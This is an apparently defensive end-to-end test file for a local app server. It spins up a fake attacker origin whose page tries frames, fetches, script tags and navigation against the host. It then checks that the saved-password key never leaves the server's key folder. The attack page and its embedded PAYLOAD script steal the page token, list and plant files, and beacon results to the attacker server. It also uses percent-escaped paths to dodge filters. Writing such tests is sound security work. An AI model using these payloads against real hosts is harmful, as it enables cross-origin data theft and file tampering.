/**
 * Another page in the same browser, on another loopback origin, tries the host every way a
 * page can: frames, navigation, fetch, script and media tags, with and without a stolen
 * token. It must get nothing: no script of its choosing runs on the host's origin, no file
 * is listed or written, and the host never fetches the page's bytes for it.
 */
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { cp, mkdtemp, readdir, readFile, rm } from 'node:fs/promises';
import { existsSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { startHost } from '../server/index.ts';
import { createNodeFileSystem, createNodeKeyStorage } from '../src/platform/node/index.ts';
import { Auth, openStores } from '../src/core/records/index.ts';
import { test, expect } from './fixtures.ts';
import { sealAsBefore } from './support/legacyKey.ts';
import { loginScreen } from './support/login.ts';
import { phone, PHONE_VIEWPORT } from './support/phone.ts';

test.use({ viewport: PHONE_VIEWPORT });

/**
 * The foreign site as the test sees it; `seen` is the live array the server appends to, so reading
 * it later shows later requests.
 */
interface Attacker {
  /**
   * An origin without a trailing slash, since paths are appended as `/evil.html`.
   */
  readonly url: string;
  /** Paths requested of it, by anyone. */
  readonly seen: string[];
  close(): Promise<void>;
}

/** What would run on the host's origin if the host served the attacker's bytes as they are. */
const PAYLOAD = (beacon: string): string => `
  fetch('/').then((r) => r.text()).then((html) => {
    const token = /falak-token" content="([^"]+)/.exec(html)?.[1] ?? '';
    fetch('/api/files/write?root=documents&path=planted&offset=0', {
      method: 'PUT', headers: { 'x-falak-token': token, 'content-type': 'application/octet-stream' }, body: 'x' });
    return fetch('/api/files/op', { method: 'POST', headers: { 'x-falak-token': token, 'content-type': 'application/json' },
      body: JSON.stringify({ op: 'list', root: 'documents', folder: '' }) }).then((r) => r.text());
  }).then((listing) => { new Image().src = '${beacon}/ran?from=' + encodeURIComponent(location.origin + ' ' + listing); });`;

/**
 * Builds the page that makes the attempts: five frames, four fetches and two script tags, each
 * adding one entry to `window.results` whether it succeeds or fails. The test waits for that
 * total, so adding an attempt here means changing the sum there.
 */
function attackPage(host: string, token: string, self: string): string {
  const evil = (name: string): string => encodeURIComponent(`${self}/${name}`);
  // The first two spell `/api/` with one letter escaped (%61 is a, %69 is i) and carry no token;
  // the other three use the plain path with the token.
  const targets = [
    `${host}/%61pi/media?u=${evil('evil.html')}`,
    `${host}/ap%69/media?u=${evil('evil.html')}`,
    `${host}/api/media?t=${token}&u=${evil('evil.html')}`,
    `${host}/api/media?t=${token}&u=${evil('evil.svg')}`,
    `${host}/api/files/raw/cache/Files/x.html?t=${token}`,
  ];
  // Values in `${}` are filled in here, and the rest runs in the browser. A frame of another
  // origin has a null contentDocument and so notes "unreadable". A no-cors answer is opaque, with
  // status 0 and empty text, while a fetch blocked by CORS rejects and is noted as "failed" with
  // the error's name.
  return `<!doctype html><meta charset="utf-8"><title>attacker</title><body><script>
    window.results = [];
    const note = (what, value) => window.results.push([what, String(value)]);
    const targets = ${JSON.stringify(targets)};
    for (const src of targets) {
      const frame = document.createElement('iframe');
      frame.src = src;
      frame.onload = () => {
        let readable = 'unreadable';
        try { readable = frame.contentDocument ? frame.contentDocument.body.innerText : 'unreadable'; } catch {}
        note('frame', readable);
      };
      document.body.append(frame);
    }
    const attempt = (what, work) => work.then((r) => r.text().then((t) => note(what, r.status + ' ' + t)),
      (e) => note(what, 'failed ' + e.name));
    attempt('fetch with the token', fetch('${host}/api/files/op', { method: 'POST',
      headers: { 'x-falak-token': '${token}', 'content-type': 'application/json' },
      body: JSON.stringify({ op: 'list', root: 'documents', folder: '' }) }));
    attempt('no-cors write', fetch('${host}/api/files/write?root=documents&path=planted&offset=0&t=${token}',
      { method: 'PUT', mode: 'no-cors', body: 'x' }));
    attempt('no-cors read', fetch('${host}/api/files/read?root=documents&path=configuration.store&t=${token}',
      { mode: 'no-cors' }));
    attempt('escaped no-cors list', fetch('${host}/%61pi/files/op', { method: 'POST', mode: 'no-cors',
      headers: { 'content-type': 'text/plain' }, body: JSON.stringify({ op: 'list', root: 'documents', folder: '' }) }));
    for (const src of ['${host}/api/media?t=${token}&u=${evil('evil.js')}', '${host}/%61pi/media?u=${evil('evil.js')}']) {
      const script = document.createElement('script');
      script.src = src;
      script.onload = () => note('script', 'loaded');
      script.onerror = () => note('script', 'refused');
      document.body.append(script);
    }
  </script></body>`;
}

async function startAttacker(hostUrl: string, token: string): Promise<Attacker> {
  const seen: string[] = [];
  // Filled in once the port is known; the handler reads it at request time, so the pages it serves
  // carry the final address.
  let self = '';
  const server = http.createServer((req, res) => {
    const path = req.url ?? '/';
    // Recorded ahead of the branches, so a `/ran` report is kept although no branch handles it by
    // name.
    seen.push(path);
    if (path === '/') {
      res.writeHead(200, { 'content-type': 'text/html' }).end(attackPage(hostUrl, token, self));
    } else if (path === '/evil.html') {
      // Should this script run anywhere, it requests `/ran` from this server with the origin it
      // ran on, which is what the test looks for in `seen`.
      res.writeHead(200, { 'content-type': 'text/html' }).end(`<script>${PAYLOAD(self)}</script>`);
    } else if (path === '/evil.svg') {
      res
        .writeHead(200, { 'content-type': 'image/svg+xml' })
        .end(`<svg xmlns="http://www.w3.org/2000/svg"><script>${PAYLOAD(self)}</script></svg>`);
    } else if (path === '/evil.js') {
      res.writeHead(200, { 'content-type': 'text/javascript' }).end(PAYLOAD(self));
    } else {
      res.writeHead(204).end();
    }
  });
  // Port 0 lets the system choose a free port, which can be read once the server is listening.
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  self = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return {
    url: self,
    seen,
    close: () =>
      new Promise<void>((done) => {
        // Browsers hold connections open for reuse, and `server.close` calls back after the last
        // one ends, so they are cut first.
        server.closeAllConnections();
        server.close(() => done());
      }),
  };
}

test.describe('a page of another origin', () => {
  test('gets nothing from the host by frame, fetch, script or navigation, even with the token', async ({
    page,
    host,
  }) => {
    // Both loopback names: another port of 127.0.0.1 is the same site, localhost another one.
    for (const hostUrl of [host.url, host.url.replace('127.0.0.1', 'localhost')]) {
      // A new server for each host name, so `seen` starts empty and requests from the previous
      // round cannot count in this one.
      const attacker = await startAttacker(hostUrl, host.token);
      try {
        await page.goto(attacker.url);
        // Frames, fetches and scripts, 11 in all. Checking sooner would pass on whatever had not
        // reported yet.
        await expect
          .poll(() => page.evaluate(() => (window as unknown as { results: unknown[] }).results.length))
          .toBe(5 + 4 + 2);
        const results = await page.evaluate(() => (window as unknown as { results: [string, string][] }).results);
        for (const [what, value] of results) {
          // The page asks for the listing of `documents` and for `configuration.store` in it, so a
          // reply holding that name would be a leak. `what` labels a failure with the attempt that
          // caused it.
          expect(value, what).not.toContain('configuration');
          expect(value, what).not.toMatch(/"value"/);
          if (what === 'frame') expect(value).toBe('unreadable');
          if (what === 'script') expect(value).toBe('refused');
        }

        // Sent there by the page itself.
        const navigation = page.waitForResponse((answer) => answer.url().includes('/api/media'));
        // The wait for the answer is set up before this starts the navigation, so a quick answer
        // is not missed.
        await page.evaluate(
          (target) => {
            // Setting the location makes the foreign page the one that starts the navigation.
            // `page.goto` would have no such page behind it, and in these fixtures it takes the
            // owner's launch step first.
            location.href = target;
          },
          `${hostUrl}/api/media?t=${host.token}&u=${encodeURIComponent(`${attacker.url}/evil.html`)}`,
        );
        expect((await navigation).status()).toBe(403);
        // The refusal has to be the document now shown, not just an answer seen on the network.
        await page.waitForURL((url) => url.pathname === '/api/media');
        await expect(page.locator('body')).toContainText('forbidden');

        // The host fetched none of the attacker's bytes, so none could run on its origin.
        expect(attacker.seen.filter((path) => path.startsWith('/evil'))).toEqual([]);
        expect(attacker.seen.filter((path) => path.startsWith('/ran'))).toEqual([]);
        // `planted` is the path named by both the page's no-cors write and the payload, so its
        // absence covers the two.
        expect(existsSync(join(host.dataDir, 'documents', 'planted'))).toBe(false);
      } finally {
        await attacker.close();
      }
    }
  });
});

test.describe('the saved password', () => {
  test('is sealed with a key the browser profile and the data folder never hold', async ({ page, host, demo }) => {
    await page.goto(host.url);
    await loginScreen(page).as(demo.accounts.demo);
    await expect(phone(page).page('/home_screen')).toBeVisible({ timeout: 20_000 });
    const databases = await page.evaluate(async () => (await indexedDB.databases()).map((entry) => entry.name));
    // `indexedDB.databases()` lists the databases of the page's own origin, here the host's.
    expect(databases).not.toContain('falak-keys');

    const key = await readFile(join(host.keyDir, 'falak.password.key'));
    // 32 bytes make a 256-bit key; the length also shows that the searches below look for a real
    // key and not an empty one, which any file would contain.
    expect(key.byteLength).toBe(32);
    // The raw bytes and the two usual text forms, so a key written out as base64 or lower-case hex
    // is found as well.
    const needles = [key, Buffer.from(key.toString('base64')), Buffer.from(key.toString('hex'))];
    for (const entry of await readdir(host.dataDir, { withFileTypes: true, recursive: true })) {
      if (!entry.isFile()) continue;
      const bytes = await readFile(join(entry.parentPath, entry.name));
      for (const needle of needles) expect(bytes.includes(needle), entry.name).toBe(false);
      // Sought with a zero byte after it, so the same letters followed by anything else do not
      // match.
      expect(bytes.includes(Buffer.from(demo.accounts.demo.password + '\u0000'))).toBe(false);
    }

    // A copy of the data folder alone, on another machine's host, opens no saved password.
    const copy = await mkdtemp(join(tmpdir(), 'falak-e2e-copy-'));
    // An empty folder, so the second host cannot find the first one's key.
    const otherKeys = await mkdtemp(join(tmpdir(), 'falak-e2e-copy-keys-'));
    // A file being replaced (`.partial`) may be renamed away while the folder is copied.
    await cp(host.dataDir, copy, { recursive: true, filter: (path) => !path.endsWith('.partial') });
    // Started directly because startTestHost makes a data folder of its own, while this host must
    // open the copy.
    const thief = await startHost({
      port: 0,
      dataDir: copy,
      distDir: join(process.cwd(), 'dist'),
      keyStore: 'file',
      keyDir: otherKeys,
      vendorUrl: demo.vendorUrl,
    });
    try {
      // The same browser context, but another port is another origin, so IndexedDB is not shared
      // with the first host's page.
      const other = await page.context().newPage();
      await other.goto(thief.url);
      // The login screen is awaited first: it shows that the app did not log in by itself, and the
      // empty field is then read from a screen that has been drawn.
      await expect(loginScreen(other).screen).toBeVisible({ timeout: 20_000 });
      await expect(loginScreen(other).password).toHaveValue('');
      await other.close();
    } finally {
      // The host stops before its folders go, so it is not running on top of deleted files.
      await thief.close();
      await rm(copy, { recursive: true, force: true });
      await rm(otherKeys, { recursive: true, force: true });
    }
  });
});

test.describe('a password saved before the host held the key', () => {
  test('still logs in by itself, and the browser key is let go', async ({ page, host, demo }) => {
    await page.goto(host.url);
    await loginScreen(page).as(demo.accounts.demo);
    await expect(phone(page).page('/home_screen')).toBeVisible({ timeout: 20_000 });
    // Another address on the same origin: the app's document is unloaded, while the origin's
    // IndexedDB can still be reached from the page.
    await page.goto(`${host.url}/nowhere.txt`);

    await sealAsBefore(page, host, demo.accounts.demo.password);
    // Opens the same key folder the host uses, so that `getAuth` at the end reads the password
    // with the host's key.
    const hostKeys = createNodeKeyStorage(host.keyDir);

    // Nothing is typed this time, so reaching the home screen depends on the saved password being
    // opened.
    await page.goto(host.url);
    await expect(phone(page).page('/home_screen')).toBeVisible({ timeout: 20_000 });
    // Polled because the database may be removed some time after the home screen appears.
    await expect
      .poll(() => page.evaluate(async () => (await indexedDB.databases()).map((entry) => entry.name)))
      .not.toContain('falak-keys');
    // A second start, now with the browser's key gone, so the login cannot lean on it.
    await page.reload();
    await expect(phone(page).page('/home_screen')).toBeVisible({ timeout: 20_000 });
    await page.goto(`${host.url}/nowhere.txt`);
    // Retried as a whole: each try opens the stores afresh from disk, so a write that lands late
    // is picked up by a later try.
    await expect(async () => {
      const stores = await openStores(createNodeFileSystem(host.dataDir));
      try {
        expect((await new Auth(stores.configuration, hostKeys).getAuth()).password).toBe(demo.accounts.demo.password);
      } finally {
        // Closed after a failed try too, so retries do not pile up open stores on the host's
        // folder.
        await stores.close();
      }
    }).toPass();
  });
});
